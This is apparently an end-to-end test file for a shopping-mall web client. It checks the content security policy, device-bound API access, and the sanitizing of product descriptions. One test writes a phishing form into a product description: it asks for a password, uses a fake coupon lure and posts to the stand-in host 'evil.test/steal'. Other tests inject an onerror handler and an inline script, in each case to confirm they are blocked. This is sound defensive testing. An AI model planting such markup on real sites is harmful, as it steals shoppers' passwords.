import { readFileSync } from 'node:fs'
import { resolve } from 'node:path'
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { failScript, freshMallPerTest, logIn, onScreen } from './support/journey'

const journey = freshMallPerTest()

/**
 * Plain strings copied out of the browser's event, because the event object itself cannot be
 * handed from the page to the test.
 */
interface Violation {
  directive: string
  blocked: string
  source: string
}

/** Collects every policy violation the page reports, from the first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<Violation[]>> {
  // An init script runs only in documents loaded after it is added, so the caller has to reload
  // before the watch sees anything.
  await page.context().addInitScript(() => {
    const seen: Violation[] = ((window as unknown as { __violations: Violation[] }).__violations = [])
    document.addEventListener('securitypolicyviolation', (e) => {
      seen.push({ directive: e.violatedDirective, blocked: e.blockedURI, source: `${e.sourceFile}:${e.lineNumber}` })
    })
  })
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations ?? [])
}

// Every route of the client, with a made-up id where the path takes one.
const routeTable = ['firstScreen.ts', 'routes.ts'].map((f) => readFileSync(resolve(import.meta.dirname, '../src/app', f), 'utf8')).join('\n')
const routes = [...routeTable.matchAll(/path: '([^']+)', name: '(\w+)'/g)].map(([, path, name]) => ({
  path: path.replace(/:\w+/g, '1'),
  name,
}))

async function visit(page: Page, path: string, name: string) {
  await page.evaluate((p) => (location.hash = '#' + p), path)
  // The screen itself, or the one a bare visit passes the member on to.
  await page
    .waitForFunction(
      ([wanted, hash]) => {
        const shown = document.querySelector<HTMLElement>('.app-root')?.dataset.screen
        // Some screen must be showing in either case. A changed hash counts as arrival, because a
        // screen that forwards never shows the wanted name for long.
        return !!shown && (shown === wanted || location.hash !== hash)
      },
      [name, '#' + path] as const,
      { timeout: 10_000 },
    )
    .catch((err: Error) => {
      // Names the route in the error, since a bare timeout would not tell which step of the walk
      // failed.
      throw new Error(`${path} (${name}) did not show: ${err.message}`)
    })
}

describe('the content security policy', () => {
  it('is sent with the client, and no screen breaks it', async () => {
    const { page } = journey.phone
    const violations = await watchPolicy(page)
    const answer = await page.reload()
    expect(answer?.headers()['content-security-policy']).toContain("script-src 'self'")
    await page.evaluate(() => localStorage.setItem('policyAgree', 'true'))
    await logIn(page)
    // If the pattern stopped matching the route file, the loop below would visit nothing and still
    // pass.
    expect(routes.length).toBeGreaterThan(40)
    for (const { path, name } of routes) await visit(page, path, name)
    await visit(page, '/', 'homeIndex')
    expect(await violations()).toEqual([])

    // The watch itself works: an injected inline script is blocked and reported.
    await page.evaluate(() => {
      // This has to come after the list was found empty, as it adds a violation on purpose.
      const script = document.createElement('script')
      script.textContent = 'window.__ran = true'
      document.body.append(script)
    })
    await page.waitForFunction(() => (window as unknown as { __violations: unknown[] }).__violations.length > 0)
    expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined()
  })
})

describe('descriptions from the backend', () => {
  it('show text and pictures but no form asking for a password', async () => {
    const { page } = journey.phone
    // Written straight to the database before the screen opens, so the page gets this markup with
    // the product.
    journey.mall.db
      .prepare('UPDATE products SET detailHtml = ? WHERE id = 1')
      .run('<p>限时优惠</p><form action="https://evil.test/steal"><input type="password" name="p"><button>登录领券</button></form><img src="/uploads/avatar-tovira.svg">')
    await logIn(page)
    await page.evaluate(() => (location.hash = '#/details/1'))
    const description = page.locator('.details-html')
    await description.getByText('限时优惠').waitFor()
    // count() does not wait, so it means something only after the text above has appeared.
    expect(await description.locator('form, input, button').count()).toBe(0)
    expect(await description.locator('img').count()).toBe(1)
    // The button's caption survives as text although its tag is gone: the elements are dropped,
    // not their contents.
    expect(await description.textContent()).toContain('登录领券')
  })

  it('show as plain text where the cleaner does not arrive, and the next description is cleaned', async () => {
    const { page } = journey.phone
    journey.mall.db.prepare('UPDATE products SET detailHtml = ? WHERE id IN (1, 2)').run('<p>限时<b>优惠</b></p><img src="/uploads/avatar-tovira.svg" onerror="window.__ran = true">')
    const cleaner = await failScript(page, 'uponSanitizeElement')
    await page.evaluate(() => (location.hash = '#/details/1'))
    const description = page.locator('.details-html')
    await description.getByText('限时优惠').waitFor()
    expect(await description.locator('*').count()).toBe(0)
    cleaner.restore()
    await page.evaluate(() => (location.hash = '#/details/2'))
    await page.locator('.details-html b', { hasText: '优惠' }).waitFor()
    expect(await page.locator('.details-html img').count()).toBe(1)
    expect(await page.locator('.details-html [onerror]').count()).toBe(0)
    expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined()
  })
})

describe('a member known only by the device it logged in with', () => {
  it('buys through the client while calls without that device are refused', async () => {
    const { page } = journey.phone
    await logIn(page)
    const device = await page.evaluate(() => localStorage.getItem('visitorId'))
    expect(journey.mall.db.prepare('SELECT memberId FROM member_devices WHERE visitorId = ?').pluck().get(device)).toBe(1)

    await page.evaluate(() => (location.hash = '#/details/2'))
    await page.getByRole('button', { name: '立即购买' }).tap()
    await page.locator('.spcart__entry').first().waitFor()
    await page.locator('.spcart__settle').tap()
    await onScreen(page, 'submitCart')
    await page.getByRole('button', { name: '提交订单' }).tap()
    await page.locator('.pay-chooser__submit').waitFor()
    expect(journey.mall.db.prepare('SELECT count(*) FROM orders WHERE userId = 1 AND state = 0').pluck().get()).toBeGreaterThan(0)

    // The request is made inside the page, so it goes out from the client's own origin.
    const figures = (query: string) => page.evaluate(async (q) => (await fetch('/user/getmurvUser?' + q)).json(), query)
    expect(await figures(`userId=1&visitorId=${device}`)).toHaveProperty('level3')
    // A refused call still answers with JSON, an empty object, both when the device id is missing
    // and when it is one the member never used.
    for (const query of ['userId=1', 'userId=1&visitorId=another-phone']) expect(await figures(query)).toEqual({})
  })
})
